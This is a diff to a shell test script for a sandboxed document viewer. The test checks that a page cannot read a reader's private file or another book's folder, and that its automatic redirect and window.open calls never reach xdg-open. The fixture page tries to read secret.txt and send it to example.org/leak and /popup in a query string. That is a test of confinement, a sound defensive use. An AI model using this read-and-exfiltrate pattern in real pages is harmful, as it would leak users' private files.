@@ -2,9 +2,9 @@
 # A book's page builds itself from its own data with fetch and XMLHttpRequest, then
 # reaches for a private file of the reader's (mode 0600) and for the pages of
 # another book running beside it: it gets its own data, nothing of the rest. Its
-# script's redirect out of the book 1.5 s later, with what it found, reaches no
-# handler; the reader's own click on a link does. With "openbox" as second
-# argument, under a window manager.
+# script's redirect out of the book 1.5 s later, with what it found, and its
+# window.open reach no handler; the window the reader's own click opens does. With
+# "openbox" as second argument, under a window manager.
 source "$(dirname "$0")/lib.sh"
 install_xdg_open
 start_x
@@ -28,8 +28,9 @@ printf '{"heading": "Heading from JSON"}' > "$src/data/book.json"
 printf 'Text from XMLHttpRequest' > "$src/data/more.txt"
 cat > "$src/index.html" <<EOS
 <html><head><title>Loading</title>
-<style>body{font:24px sans-serif} a{display:block;position:fixed;top:50%;left:0;right:0;bottom:0;background:#def}</style>
-</head><body><h1 id="own">-</h1><p id="xhr">-</p><a href="https://example.org/clicked">out</a>
+<style>body{font:24px sans-serif} button{display:block;position:fixed;top:50%;left:0;right:0;bottom:0;background:#def}</style>
+</head><body><h1 id="own">-</h1><p id="xhr">-</p>
+<button onclick="window.open('https://example.org/clicked')">out</button>
 <script>
 const tryRead = (url) => fetch(url).then(r => r.text(), () => "refused").then(t => t.trim(), () => "refused");
 async function run() {
@@ -46,7 +47,10 @@ async function run() {
   const secret = await tryRead("file://$WORK/secret.txt");
   const other = await tryRead("file://$other_folder/index.html");
   document.title = "own:" + own.heading + "|" + xhr + " secret:" + secret + " other:" + (other === "refused" ? other : "read");
-  setTimeout(() => { location.href = "https://example.org/leak?" + encodeURIComponent(secret); }, 1500);
+  setTimeout(() => {
+    location.href = "https://example.org/leak?" + encodeURIComponent(secret);
+    window.open("https://example.org/popup?" + encodeURIComponent(secret));
+  }, 1500);
 }
 run();
 </script></body></html>
@@ -57,7 +61,7 @@ w=$(wait_for_window "Trust - own:Heading from JSON|Text from XMLHttpRequest secr
 [ -z "${SCREENSHOT:-}" ] || import -window root "$SCREENSHOT"
 # The redirect has had its time, twice over.
 sleep 3
-[ ! -s "$XDG_OPEN_LOG" ] || fail "the page's own redirect reached xdg-open: $(cat "$XDG_OPEN_LOG")"
+[ ! -s "$XDG_OPEN_LOG" ] || fail "the page's own redirect or window reached xdg-open: $(cat "$XDG_OPEN_LOG")"
 click_until_opened "$w" "https://example.org/clicked"
 [ "$(cat "$XDG_OPEN_LOG")" = "https://example.org/clicked" ] || fail "xdg-open was asked for: $(cat "$XDG_OPEN_LOG")"
 focus "$w"; xdotool key Escape; wait_for_exit 30
